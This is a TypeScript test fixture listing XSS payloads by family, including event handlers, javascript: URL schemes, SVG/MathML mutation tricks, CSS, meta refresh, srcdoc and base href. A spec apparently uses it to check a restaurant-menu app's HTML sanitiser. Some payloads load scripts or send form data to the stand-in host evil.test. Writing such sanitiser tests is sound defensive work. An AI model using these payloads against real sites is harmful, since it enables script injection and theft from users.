// Hostile markup a venue page could carry, one entry per trick, grouped by family. Each payload calls one of the
// browser's dialog functions or reaches for evil.test when the sanitiser lets it through. Written for this app's
// pages: several hide in the class names and items of a real menu.

export interface XssVector {
  /**
   * The key of the table entry the payload came from, repeated on each vector so that a slice of
   * the flat list still knows it. The spec puts a batch's distinct families, joined by "; ", into
   * the test title, so rewording a key renames the tests that cover it.
   */
  family: string;
  /**
   * Served as the whole text/html body of one content page, and also the label of a failed markup
   * or address check. The spec waits until the app's store holds exactly this string, so the text
   * must reach the store unaltered; removing the dangerous parts is checked only later, on what
   * the screen inserted.
   */
  payload: string;
}

/**
 * Keep payloads as written, including unclosed or misnested tags: a parser's recovery from them is
 * what the mutation entries exercise. Character references are decoded by the HTML parser, not by
 * TypeScript: "jav&#x09;ascript:" becomes an href with a tab inside, and URL parsing drops that
 * tab, leaving a script scheme. A new payload should show itself in a way the spec detects: a call
 * to alert, confirm, prompt or print, a request to another host that is not an image, or a
 * forbidden element, attribute or address left in the screen's container.
 */
const families: Record<string, string[]> = {
  'script and event handlers': [
    '<div class="fooditem"><script>alert(1)</script><span class="foodname">Wings</span></div>',
    '<script src="https://evil.test/menu.js"></script><p>Happy hour</p>',
    '<img src="x" onerror="alert(1)">',
    '<IMG SRC="x" ONERROR="confirm(1)">',
    '<img/src/onerror=prompt(1)>',
    '<span class="foodprice" onmouseover="alert(1)" onclick="print()">9.00</span>',
    '<body onload="alert(1)"><p>Open late</p></body>',
    '<details open ontoggle="alert(1)"><summary>Hours</summary>3pm</details>',
    '<marquee onstart="print()">Trivia night</marquee>',
    '<video><source onerror="alert(1)"></video><audio src="x" onerror="confirm(1)"></audio>',
    '<p>Tap<a onfocus="alert(1)" autofocus href="#">here</a></p>',
    '<div onpointerenter="alert(1)" class="liquormenu">Rye</div>',
  ],
  'script schemes in href, src, srcset, formaction and xlink:href': [
    '<a href="javascript:alert(1)">Our story</a>',
    '<a href="JaVaScRiPt:confirm(1)">Hours</a>',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">Events</a>',
    '<a href="jav&#x09;ascript:alert(1)">Tab</a><a href="java&#x0A;script:alert(1)">Feed</a>',
    '<a href=" &#14; javascript:prompt(1)">Lead</a>',
    '<a href="javascript&colon;alert&lpar;1&rpar;">Colon</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Data</a>',
    '<a href="vbscript:msgbox(1)">VB</a>',
    '<img src="javascript:alert(1)" alt="pic">',
    '<img srcset="javascript:alert(1) 1x, https://evil.test/a.png 2x" src="x.png">',
    '<form action="https://evil.test/steal"><button formaction="javascript:alert(1)">Order</button></form>',
    '<input type="image" formaction="javascript:alert(1)" src="x.png">',
    '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">Menu</text></a></svg>',
    '<iframe src="javascript:alert(1)"></iframe>',
    '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
    '<a href="#" ping="https://evil.test/ping">Ping</a>',
  ],
  'SVG and MathML namespace tricks': [
    '<svg><script>alert(1)</script></svg>',
    '<svg><style><img src="x" onerror="alert(1)"></style></svg>',
    '<svg onload="alert(1)"><circle r="10"/></svg>',
    '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"/></svg>',
    '<svg><foreignObject><img src="x" onerror="alert(1)"></foreignObject></svg>',
    '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
    '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>',
  ],
  'style and expression': [
    '<div class="foodmenu" style="background:url(javascript:alert(1))">Mains</div>',
    '<p style="width:expression(alert(1))">Old school</p>',
    '<p style="background-image:url(\'https://evil.test/track.png\')">Tracked</p>',
    '<style>@import "https://evil.test/menu.css";</style><p>Styled</p>',
    '<style>@font-face{font-family:x;src:url(https://evil.test/f.woff)}p{font-family:x}</style><p>Font</p>',
    '<link rel="stylesheet" href="https://evil.test/menu.css"><link rel="prefetch" href="https://evil.test/next">',
    '<style>.foodname{background:url("javascript:alert(1)")}</style><span class="foodname">Pie</span>',
  ],
  'meta refresh': [
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
    '<meta http-equiv="refresh" content="0; url=https://evil.test/">',
  ],
  'iframe srcdoc': [
    '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>',
    '<iframe srcdoc="&lt;img src=x onerror=parent.alert(1)&gt;"></iframe>',
    '<iframe src="https://evil.test/frame"></iframe>',
  ],
  'base href': [
    '<base href="https://evil.test/"><a href="menu.html">Menu</a><img src="pic.png">',
    '<base href="javascript:/a/-alert(1)///////"><a href="../lol/safari.html">test</a>',
  ],
  'template and noscript mutations': [
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>',
    '<noscript><style></noscript><img src=x onerror=alert(1)>',
    '<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>',
    '<noembed><img title="</noembed><img src onerror=alert(1)>"></noembed>',
    '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>',
    '<template><template><img src=x onerror=alert(1)></template></template>',
    '<div><template shadowrootmode="open"><img src=x onerror=alert(1)></template></div>',
  ],
};

/**
 * Flattening keeps the order of the table, as its keys are not integer-like, and the spec cuts the
 * list into runs of one payload per content screen. Position therefore decides the screen: the
 * first payload of the second family has index 12, which is 2 * 5 + 2, so it lands in the third
 * batch on the wine page. That batch holds indexes 10 to 14 and names both families in its title.
 * Inserting a payload moves each later one to the next screen or batch.
 */
export const xssVectors: XssVector[] = Object.entries(families).flatMap(([family, payloads]) =>
  payloads.map((payload) => ({ family, payload })),
);
